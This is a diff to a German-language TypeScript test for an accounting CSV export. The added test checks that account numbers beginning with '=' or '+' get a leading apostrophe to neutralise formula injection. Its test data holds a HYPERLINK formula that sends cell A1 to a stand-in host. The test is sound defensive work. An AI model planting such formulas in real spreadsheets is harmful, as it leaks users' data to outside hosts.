@@ -20,6 +20,7 @@ import {
   reBuchhaltungExportDialog,
 } from "./buchhaltungsexport";
 import { zahlungenEinrichten } from "./einrichten";
+import { kontenzuordnungCsvAuswerten } from "./kontenzuordnung";
 markupSetzen(readFileSync(path.resolve(import.meta.dirname, "../../tandora/index.html"), "utf8"));
 
 type Satz = Record<string, unknown>;
@@ -159,6 +160,17 @@ describe("Datei", () => {
     ]);
     el("rex_fehlend_zu").click();
     expect(dialogOffen()).toBe(false);
+  });
+
+  it("ein Konto aus einer eingelesenen Zuordnungsdatei mit Formel kommt mit vorangestelltem ' in die Datei", async () => {
+    const datei = 'Rechnungstyp;Kontonummer\r\nKunde;"=HYPERLINK(""http://x.example/?a=""&A1;""4000"")"\r\nBetreuer;+4030';
+    const eingelesen = kontenzuordnungCsvAuswerten(datei);
+    expect(eingelesen.abbruch).toBe(false);
+    seite([re("RE-1", "2026-07-03", 10), re("K-1", "2026-07-05", 5, { typ: "betreuer", empfaengerId: "b" })], { kontenzuordnung: eingelesen.eintraege.map((e) => ({ ...e, bezeichnung: "" })) });
+    const z = auswertungZeitraum("monat", 2026, 6);
+    const zeilen = reBuchhaltungExportCsvText(z, reBuchhaltungExportDaten(z.von, z.bis)).split("\r\n");
+    expect(zeilen[4]).toContain(`;"'=HYPERLINK(""http://x.example/?a=""&A1;""4000"")";"nein";`);
+    expect(zeilen[5]).toContain(`;"'+4030";"nein";`);
   });
 
   it("Dateiname: jede Folge anderer Zeichen wird ein Unterstrich, Umlaute bleiben", () => {
